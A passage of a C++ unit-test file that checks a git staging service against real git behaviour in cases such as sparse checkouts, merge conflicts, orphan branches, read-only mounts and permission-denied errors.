  for (const char* file : {"a.txt", "b.txt", "config/local.yml"}) write_bytes(repo / file, "1\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_EQ(run_git(repo, {"update-index", "--skip-worktree", "config/local.yml"}).status, 0);
  ASSERT_EQ(run_git(repo, {"update-index", "--assume-unchanged", "b.txt"}).status, 0);
  write_bytes(repo / "config/local.yml", "mine: 2\n");
  write_bytes(repo / "a.txt", "edited\n");
  const std::string bits = "H a.txt\nh b.txt\nS config/local.yml\n";
  ASSERT_EQ(run_git(repo, {"ls-files", "-v"}).out, bits);
  ASSERT_TRUE(run(service_->init(repo.string())));

  const FileChangeInfo edited{(repo / "a.txt").string(), "a.txt", Op::Modify};
  EXPECT_EQ(run(service_->compare(repo.string())), (CompareResult{{}, {edited}}));
  ASSERT_TRUE(run(service_->stage_all(repo.string())));
  EXPECT_EQ(run_git(repo, {"diff", "--cached", "--name-only"}).out, "a.txt\n");
  EXPECT_EQ(run_git(repo, {"ls-files", "-v"}).out, bits);
  EXPECT_EQ(run(service_->compare(repo.string())), (CompareResult{{edited}, {}}));
  ASSERT_TRUE(run(service_->unstage_all(repo.string())));
  EXPECT_EQ(run_git(repo, {"diff", "--cached", "--name-only"}).out, "");
  EXPECT_EQ(run_git(repo, {"ls-files", "-v"}).out, bits);
  ASSERT_TRUE(run(service_->stage_file(repo.string(), "a.txt")));
  ASSERT_TRUE(run(service_->unstage_file(repo.string(), "a.txt")));
  EXPECT_EQ(run_git(repo, {"ls-files", "-v"}).out, bits);
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, " M a.txt\n");
  EXPECT_EQ(read_bytes(repo / "config/local.yml"), "mine: 2\n");
}

// A sparse checkout: the files outside it are index entries marked
// skip-worktree with no file in the work tree. Compare lists what `git
// status` lists, stage-all does what `git add -A` does and unstage-all what
// `git reset` does, on a twin clone of the same origin, in cone and
// non-cone mode.
TEST_F(SnapshotServiceTest, ASparseCheckoutIsStagedAsGitStagesIt) {
  const fs::path origin = root_ / "sparse-origin";
  write_bytes(origin / "README", "top\n");
  write_bytes(origin / "src/a.txt", "a\n");
  for (int i = 0; i < 200; ++i) write_bytes(origin / fmt::format("docs/d{}.txt", i), "d\n");
  ASSERT_TRUE(commit_all(origin));
  ASSERT_EQ(run_git(root_, {"clone", "-q", "--bare", origin.string(), "sparse.git"}).status, 0);
  const std::string url = "file://" + (root_ / "sparse.git").string();
  struct Case {
    const char* what;
    std::vector<std::string> set;
  };
  for (const Case& c : {Case{"cone", {"sparse-checkout", "set", "--cone", "src"}},
                        Case{"no-cone", {"sparse-checkout", "set", "--no-cone", "/src/*"}}}) {
    SCOPED_TRACE(c.what);
    const fs::path repo = root_ / fmt::format("sparse-{}", c.what);
    const fs::path twin = root_ / fmt::format("sparse-{}-twin", c.what);
    for (const fs::path& w : {repo, twin}) {
      ASSERT_EQ(run_git(root_, {"clone", "-q", "--sparse", url, w.string()}).status, 0);
      ASSERT_EQ(run_git(w, c.set).status, 0);
      ASSERT_FALSE(fs::exists(w / "docs"));
      write_bytes(w / "src/a.txt", "edited\n");
      write_bytes(w / "src/new.txt", "new\n");
    }
    const auto state = [](const fs::path& w) {
      return run_git(w, {"ls-files", "-v", "-s"}).out + run_git(w, {"status", "--porcelain"}).out;
    };
    ASSERT_EQ(state(repo), state(twin));
    ASSERT_EQ(run_git(repo, {"status", "--porcelain"}).out, " M src/a.txt\n?? src/new.txt\n");
    ASSERT_TRUE(run(service_->init(repo.string())));
    const auto at = [&](const std::string& rel, Op op) {
      return FileChangeInfo{(repo / rel).string(), rel, op};
    };
    EXPECT_EQ(run(service_->compare(repo.string())),
              (CompareResult{{}, {at("src/a.txt", Op::Modify), at("src/new.txt", Op::Create)}}));

    ASSERT_TRUE(run(service_->stage_all(repo.string())));
    ASSERT_EQ(run_git(twin, {"add", "-A"}).status, 0);
    EXPECT_EQ(state(repo), state(twin));
    EXPECT_EQ(run(service_->compare(repo.string())),
              (CompareResult{{at("src/a.txt", Op::Modify), at("src/new.txt", Op::Create)}, {}}));

    ASSERT_TRUE(run(service_->unstage_all(repo.string())));
    ASSERT_EQ(run_git(twin, {"reset", "-q"}).status, 0);
    EXPECT_EQ(state(repo), state(twin));
  }
}

// libgit2 cannot open a repository whose format names an extension it does
// not know: git's sparse clones set extensions.worktreeConfig. Init names it.
TEST_F(SnapshotServiceTest, ARepositoryExtensionLibgit2CannotReadIsRefusedByName) {
  const fs::path origin = root_ / "ext-origin";
  write_bytes(origin / "src/a.txt", "a\n");
  write_bytes(origin / "docs/d.txt", "d\n");
  ASSERT_TRUE(commit_all(origin));
  ASSERT_EQ(run_git(root_, {"clone", "-q", "--bare", origin.string(), "ext.git"}).status, 0);
  ASSERT_EQ(run_git(root_ / "ext.git", {"config", "uploadpack.allowFilter", "true"}).status, 0);
  const std::string url = "file://" + (root_ / "ext.git").string();
  // A partial clone's format is version 1, whose extensions libgit2 checks;
  // with version 0 it reads past them, as git does.
  for (const auto& [filter, refused] :
       {std::pair{"--filter=blob:none", true}, std::pair{"--no-filter", false}}) {
    SCOPED_TRACE(filter);
    const fs::path repo = root_ / fmt::format("ext{}", filter);
    std::vector<std::string> clone{"clone", "-q", "--sparse", filter, url, repo.string()};
    ASSERT_EQ(run_git(root_, clone).status, 0);
    auto info = run(service_->init(repo.string()));
    if (!refused) {
      EXPECT_TRUE(info) << info.error().message();
      continue;
    }
    ASSERT_FALSE(info);
    EXPECT_EQ(info.error().kind(), FileError::Kind::BadRequest);
    EXPECT_NE(info.error().message().find("repository extension extensions.worktreeconfig"),
              std::string::npos)
        << info.error().message();
  }
}

// A dispose sent while stages of a snapshot workspace are under way waits
// for the one writing the index, and the ones still waiting find the
// workspace gone: none fails inside git, and no index is written into the
// removed shadow folder.
TEST_F(SnapshotServiceTest, ADisposeAmongStagesLetsTheWriterFinishAndTheRestFindItGone) {
  const fs::path workspace = root_ / "disposed-folder";
  for (int i = 0; i < 2000; ++i) write_bytes(workspace / fmt::format("bulk/{}.txt", i), "b\n");
  auto service = make_service();
  ASSERT_TRUE(run(service->init(workspace.string())));
  const fs::path shadow = shadow_of(workspace);
  ASSERT_TRUE(fs::exists(shadow));
  std::vector<Click> clicks;
  for (int i = 0; i < 6; ++i) {
    const std::string file = fmt::format("new{}.txt", i);
    write_bytes(workspace / file, "new\n");
    clicks.push_back(stage_click(file));
  }
  clicks.push_back(
      {"dispose", [](SnapshotService& s, const std::string& ws) { return s.dispose(ws); }});
  const auto answers = send_at_once(service, {workspace.string()}, clicks);
  const FileError gone = FileError::BadRequest("Workspace not initialized: " + workspace.string());
  for (std::size_t i = 0; i < clicks.size(); ++i) {
    if (!answers[i]) {
      EXPECT_EQ(answers[i].error(), gone) << clicks[i].name << ": " << answers[i].error().message();
    }
  }
  EXPECT_TRUE(answers.back()) << answers.back().error().message();
  EXPECT_FALSE(fs::exists(shadow));
}

// The files of a merge that stopped with a conflict of every kind git
// reports, as `git status --porcelain` lists them.
const std::vector<std::pair<std::string, std::string>> kConflicts = {
    {"AA", "aa.txt"},      {"DU", "dr-theirs.txt"}, {"DU", "du.txt"},
    {"UD", "rd-ours.txt"}, {"AU", "ren-ours.txt"},  {"UA", "ren-theirs.txt"},
    {"DD", "ren.txt"},     {"UD", "ud.txt"},        {"UU", "uu.txt"},
};

// `repo` on branch main, merging branch theirs: both changed uu.txt, both
// added aa.txt, they deleted ud.txt and we du.txt (each edited by the
// other), both renamed ren.txt apart, and each renamed a file the other
// deleted (rd.txt, dr.txt). keep.txt merged cleanly.
void make_conflicts(const fs::path& repo) {
  for (const char* f : {"uu", "ud", "du", "keep", "ren", "rd", "dr"}) {
    write_bytes(repo / fmt::format("{}.txt", f), fmt::format("base {}\n", f));
  }
  const auto git = [&](std::vector<std::string> args) {
    ASSERT_EQ(run_git(repo, args).status, 0) << args[0];
  };
  // One side's commit: files edited (or added), removed and renamed.
  struct Side {
    std::string branch;
    std::vector<std::string> edited;
    std::vector<std::string> removed;
    std::vector<std::pair<std::string, std::string>> renamed;
  };
  git({"init", "-q", "-b", "main"});
  git({"add", "."});
  git({"commit", "-q", "-m", "base"});
  for (const Side& side : {Side{"theirs",
                                {"uu", "du", "aa"},
                                {"ud.txt", "rd.txt"},
                                {{"ren.txt", "ren-theirs.txt"}, {"dr.txt", "dr-theirs.txt"}}},
                           Side{"main",
                                {"uu", "ud", "aa"},
                                {"du.txt", "dr.txt"},
                                {{"ren.txt", "ren-ours.txt"}, {"rd.txt", "rd-ours.txt"}}}}) {
    git(side.branch == "main" ? std::vector<std::string>{"checkout", "-q", "main"}
                              : std::vector<std::string>{"checkout", "-q", "-b", side.branch});
    const std::string who = side.branch == "main" ? "ours" : "theirs";
    for (const std::string& f : side.edited) {
      write_bytes(repo / (f + ".txt"), who + " " + f + "\n");
    }
    std::vector<std::string> rm{"rm", "-q"};
    rm.insert(rm.end(), side.removed.begin(), side.removed.end());
    git(rm);
    for (const auto& [from, to] : side.renamed) git({"mv", from, to});
    git({"add", "-A"});
    git({"commit", "-q", "-m", who});
  }
  ASSERT_EQ(run_git(repo, {"merge", "-q", "theirs"}).status, 1);
  std::string listed;
  for (const auto& [code, file] : kConflicts) listed += code + " " + file + "\n";
  ASSERT_EQ(run_git(repo, {"status", "--porcelain"}).out, listed);
}

// However the client names the change, a conflicted file is discarded as
// `git checkout HEAD -- <file>` leaves it, and one HEAD lacks as `git rm`
// leaves it: either way the file's status is clean, so that committing the
// merge records what the user kept.
TEST_F(SnapshotServiceTest, ConflictedFilesAreDiscardedAsGitChecksOutHead) {
  struct Case {
    std::string name;
    std::function<base::Task<FileResult<void>>(SnapshotService&, const std::string&,
                                               const std::string&)>
        send;
  };
  const std::vector<Case> cases = {
      {"discard as modify",
       [](auto& s, auto& w, auto& f) { return s.discard_file(w, f, Op::Modify); }},
      {"discard as create",
       [](auto& s, auto& w, auto& f) { return s.discard_file(w, f, Op::Create); }},
      {"discard as delete",
       [](auto& s, auto& w, auto& f) { return s.discard_file(w, f, Op::Delete); }},
      {"reset as modify", [](auto& s, auto& w, auto& f) { return s.reset_file(w, f, Op::Modify); }},
  };
  for (std::size_t i = 0; i < cases.size(); ++i) {
    SCOPED_TRACE(cases[i].name);
    const fs::path repo = root_ / fmt::format("merge-{}", i);
    const fs::path twin = root_ / fmt::format("twin-{}", i);
    make_conflicts(repo);
    fs::copy(repo, twin, fs::copy_options::recursive);
    ASSERT_TRUE(run(service_->init(repo.string())));
    for (const auto& [code, file] : kConflicts) {
      SCOPED_TRACE(code + " " + file);
      auto sent = run(cases[i].send(*service_, repo.string(), file));
      ASSERT_TRUE(sent) << sent.error().message();
      if (run_git(twin, {"cat-file", "-e", "HEAD:" + file}).status == 0) {
        ASSERT_EQ(run_git(twin, {"checkout", "HEAD", "--", file}).status, 0);
      } else {
        ASSERT_EQ(run_git(twin, {"rm", "-q", "-f", "--", file}).status, 0);
      }
      EXPECT_EQ(git_state(repo), git_state(twin));
      EXPECT_EQ(run_git(twin, {"status", "--porcelain", "--", file}).out, "");
    }
    EXPECT_EQ(read_bytes(repo / "ud.txt"), "ours ud\n");
    EXPECT_FALSE(fs::exists(repo / "du.txt"));
  }
}

// The control: a conflict resolved by staging the file ends as `git add`.
TEST_F(SnapshotServiceTest, ConflictResolutionsAreStagedAsGitAddDoes) {
  const fs::path repo = root_ / "merge";
  const fs::path twin = root_ / "twin";
  make_conflicts(repo);
  write_bytes(repo / "uu.txt", "resolved\n");
  fs::copy(repo, twin, fs::copy_options::recursive);
  ASSERT_TRUE(run(service_->init(repo.string())));
  for (const auto& [code, file] : kConflicts) {
    SCOPED_TRACE(code + " " + file);
    auto staged = run(service_->stage_file(repo.string(), file));
    ASSERT_TRUE(staged) << staged.error().message();
    ASSERT_EQ(run_git(twin, {"add", "--", file}).status, 0);
    EXPECT_EQ(git_state(repo), git_state(twin));
  }
}

// Before the first commit an unstaged file leaves the index, as `git rm
// --cached` takes it out, and stays in the folder, untracked.
TEST_F(SnapshotServiceTest, UnstagingBeforeTheFirstCommitTakesTheEntryOut) {
  const fs::path repo = root_ / "fresh";
  const fs::path twin = root_ / "twin";
  for (const char* f : {"a.txt", "b.txt", "sub/c.txt"}) write_bytes(repo / f, f);
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "."}).status, 0);
  fs::copy(repo, twin, fs::copy_options::recursive);
  ASSERT_TRUE(run(service_->init(repo.string())));

  auto unstaged = run(service_->unstage_file(repo.string(), "a.txt"));
  ASSERT_TRUE(unstaged) << unstaged.error().message();
  ASSERT_EQ(run_git(twin, {"rm", "-q", "--cached", "--", "a.txt"}).status, 0);
  EXPECT_EQ(git_state(repo), git_state(twin));
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "A  b.txt\nA  sub/c.txt\n?? a.txt\n");
  EXPECT_EQ(read_bytes(repo / "a.txt"), "a.txt");
  EXPECT_EQ(run(service_->compare(repo.string())),
            (CompareResult{{{(repo / "b.txt").string(), "b.txt", Op::Create},
                            {(repo / "sub/c.txt").string(), "sub/c.txt", Op::Create}},
                           {{(repo / "a.txt").string(), "a.txt", Op::Create}}}));

  auto unknown = run(service_->unstage_file(repo.string(), "a.txt"));
  ASSERT_FALSE(unknown);
  EXPECT_EQ(unknown.error().kind(), FileError::Kind::BadRequest);

  auto all = run(service_->unstage_all(repo.string()));
  ASSERT_TRUE(all) << all.error().message();
  ASSERT_EQ(run_git(twin, {"reset", "-q"}).status, 0);
  EXPECT_EQ(git_state(repo), git_state(twin));
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "?? a.txt\n?? b.txt\n?? sub/\n");
}

// A repository on a read-only mount: every change of the panel is refused
// as the disk's state, 409 with what to do, and nothing changes.
TEST_F(SnapshotServiceTest, AReadOnlyFileSystemIsNamedAndNothingChanges) {
  const fs::path repo = root_ / "ro";
  write_bytes(repo / "a.txt", "a\n");
  write_bytes(repo / "b.txt", "b\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_TRUE(run(service_->init(repo.string())));
  write_bytes(repo / "a.txt", "edited\n");
  write_bytes(repo / "b.txt", "staged\n");
  ASSERT_EQ(run_git(repo, {"add", "b.txt"}).status, 0);
  write_bytes(repo / "c.txt", "new\n");
  const std::string status = run_git(repo, {"status", "--porcelain"}).out;
  ASSERT_EQ(status, " M a.txt\nM  b.txt\n?? c.txt\n");

  testkit::ReadOnlyMount mount(repo);
  if (mount.why()) GTEST_SKIP() << *mount.why();
  const std::string r = repo.string();
  struct Case {
    std::string name;
    std::function<base::Task<FileResult<void>>()> call;
  };
  const std::vector<Case> cases = {
      {"stage", [&] { return service_->stage_file(r, "a.txt"); }},
      {"stage all", [&] { return service_->stage_all(r); }},
      {"unstage", [&] { return service_->unstage_file(r, "b.txt"); }},
      {"unstage all", [&] { return service_->unstage_all(r); }},
      {"discard a change", [&] { return service_->discard_file(r, "a.txt", Op::Modify); }},
      {"discard a new file", [&] { return service_->discard_file(r, "c.txt", Op::Create); }},
      {"reset", [&] { return service_->reset_file(r, "b.txt", Op::Modify); }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto result = run(c.call());
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error().kind(), FileError::Kind::Conflict) << result.error().message();
    EXPECT_NE(result.error().message().find("Read-only file system (os error 30); the file "
                                            "system there is mounted read-only: remount it "
                                            "read-write"),
              std::string::npos)
        << result.error().message();
    EXPECT_EQ(result.error().to_api_error().status(), 409);
  }
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, status);
  EXPECT_EQ(read_bytes(repo / "a.txt"), "edited\n");
}

// Entries the system denies the server's user: 403 with the cause and
// what to do, and the file left as it was.
TEST_F(SnapshotServiceTest, APermissionDeniedIsNamed) {
  const fs::path repo = root_ / "denied";
  write_bytes(repo / "sub/b.txt", "b\n");
  write_bytes(repo / "sub/c.txt", "c\n");
  write_bytes(repo / "a.txt", "a\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_TRUE(run(service_->init(repo.string())));
  const std::string r = repo.string();
  write_bytes(repo / "sub/new.txt", "new\n");
  fs::remove(repo / "sub/b.txt");
  // Staged, then deleted: a reset unstages it before it fails to write
  // the file back.
  write_bytes(repo / "sub/c.txt", "staged\n");
  ASSERT_EQ(run_git(repo, {"add", "sub/c.txt"}).status, 0);
  fs::remove(repo / "sub/c.txt");
  const std::string status = run_git(repo, {"status", "--porcelain"}).out;
  ASSERT_EQ(status, " D sub/b.txt\nMD sub/c.txt\n?? sub/new.txt\n");
  struct Case {
    std::string name;
    std::function<base::Task<FileResult<void>>()> call;
  };
  std::vector<Case> cases = {
      {"discard a new file in the folder",
       [&] { return service_->discard_file(r, "sub/new.txt", Op::Create); }},
      {"restore a deleted file into the folder",
       [&] { return service_->discard_file(r, "sub/b.txt", Op::Delete); }},
      {"reset a staged file deleted since",
       [&] { return service_->reset_file(r, "sub/c.txt", Op::Delete); }},
  };
  // Only permission bits keep a file from being read, and root passes
  // over them.
  std::optional<fs::perms> a_perms;
  if (::geteuid() != 0) {
    write_bytes(repo / "a.txt", "edited\n");
    fs::permissions(repo / "a.txt", fs::perms::none);
    a_perms = fs::perms::owner_read | fs::perms::owner_write;
    cases.push_back({"stage an unreadable file", [&] { return service_->stage_file(r, "a.txt"); }});
  }
  testkit::UnwritableFolder unwritable(repo / "sub");
  if (unwritable.why()) GTEST_SKIP() << *unwritable.why();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto result = run(c.call());
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error().kind(), FileError::Kind::Denied) << result.error().message();
    const std::string& message = result.error().message();
    EXPECT_TRUE(message.find("Permission denied (os error 13)") != std::string::npos ||
                message.find("Operation not permitted (os error 1)") != std::string::npos)
        << message;
    EXPECT_NE(message.find("; the system does not let the server's user do that there: give "
                           "that user the permission"),
              std::string::npos)
        << message;
    const auto api = result.error().to_api_error();
    EXPECT_EQ(api.status(), 403);
    EXPECT_EQ(api.public_message(), message);
  }
  EXPECT_EQ(read_bytes(repo / "sub/new.txt"), "new\n");
  EXPECT_FALSE(fs::exists(repo / "sub/b.txt"));
  if (a_perms) fs::permissions(repo / "a.txt", *a_perms);
  const std::string edited = a_perms ? " M a.txt\n" : "";
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, edited + status);
}

// On a branch with no commit yet (`git checkout --orphan`) there is no
// HEAD version to write back: discard and reset of a change to a file
// say so, and the reset leaves the file staged as it was.
TEST_F(SnapshotServiceTest, DiscardAndResetOnAnOrphanBranchSayThereIsNoHead) {
  const fs::path repo = root_ / "orphan";
  write_bytes(repo / "a.txt", "a\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_EQ(run_git(repo, {"checkout", "-q", "--orphan", "fresh"}).status, 0);
  write_bytes(repo / "a.txt", "staged\n");
  ASSERT_EQ(run_git(repo, {"add", "a.txt"}).status, 0);
  write_bytes(repo / "a.txt", "edited\n");
  const std::string r = repo.string();
  ASSERT_TRUE(run(service_->init(r)));
  EXPECT_EQ(run(service_->compare(r)),
            (CompareResult{{FileChangeInfo{r + "/a.txt", "a.txt", Op::Create}},
                           {FileChangeInfo{r + "/a.txt", "a.txt", Op::Modify}}}));
  const std::string status = run_git(repo, {"status", "--porcelain"}).out;
  ASSERT_EQ(status, "AM a.txt\n");
  const std::string refusal =
      "Cannot restore a.txt: the branch fresh has no commit yet (an orphan branch, or a "
      "repository before its first commit), so there is no HEAD version to restore; unstage the "
      "file to keep it as it is, or commit first";
  for (const bool reset : {false, true}) {
    SCOPED_TRACE(reset ? "reset" : "discard");
    auto result = run(reset ? service_->reset_file(r, "a.txt", Op::Modify)
                            : service_->discard_file(r, "a.txt", Op::Modify));
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error(), FileError::BadRequest(refusal));
    EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, status);
    EXPECT_EQ(read_bytes(repo / "a.txt"), "edited\n");
  }
}

// A folder of tracked files the server's user may not list: libgit2 takes
// it for an empty one, and its files for deleted. Compare and stage-all
// say which folder it is, and nothing is staged as deleted. (The walk's
// own test, in work_tree_test.cpp, runs as another user when root.)
TEST_F(SnapshotServiceTest, AnUnreadableTrackedFolderIsToldAndNeverStagedAsDeleted) {
  if (::geteuid() == 0) {
    GTEST_SKIP() << "root reads any folder, and libgit2 run as another user cannot read "
                    "root's global git configuration";
  }
  const fs::path repo = root_ / "unreadable";
  write_bytes(repo / "a.txt", "a\n");
  write_bytes(repo / "locked/b.txt", "b\n");
  write_bytes(repo / "locked/deeper/c.txt", "c\n");
  ASSERT_TRUE(commit_all(repo));
  write_bytes(repo / "a.txt", "edited\n");
  const std::string r = repo.string();
  ASSERT_TRUE(run(service_->init(r)));
  const std::string told =
      "Cannot read the work tree of " + r +
      ": the folder locked cannot be read (Permission denied (os error 13)), and the files of "
      "the index in it would count as deleted; give the server's user the permission to read it "
      "(chmod, chown) and try again";
  fs::permissions(repo / "locked", fs::perms::none);
  auto compared = run(service_->compare(r));
  auto staged = run(service_->stage_all(r));
  fs::permissions(repo / "locked", fs::perms::owner_all);
  ASSERT_FALSE(compared);
  EXPECT_EQ(compared.error(), FileError::Denied(told));
  EXPECT_EQ(compared.error().to_api_error().status(), 403);
  ASSERT_FALSE(staged);
  EXPECT_EQ(staged.error(), FileError::Denied(told));
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, " M a.txt\n");
  // Readable again, it is served as before.
  EXPECT_EQ(run(service_->compare(r)),
            (CompareResult{{}, {FileChangeInfo{r + "/a.txt", "a.txt", Op::Modify}}}));
}

}  // namespace
}  // namespace quroui::file
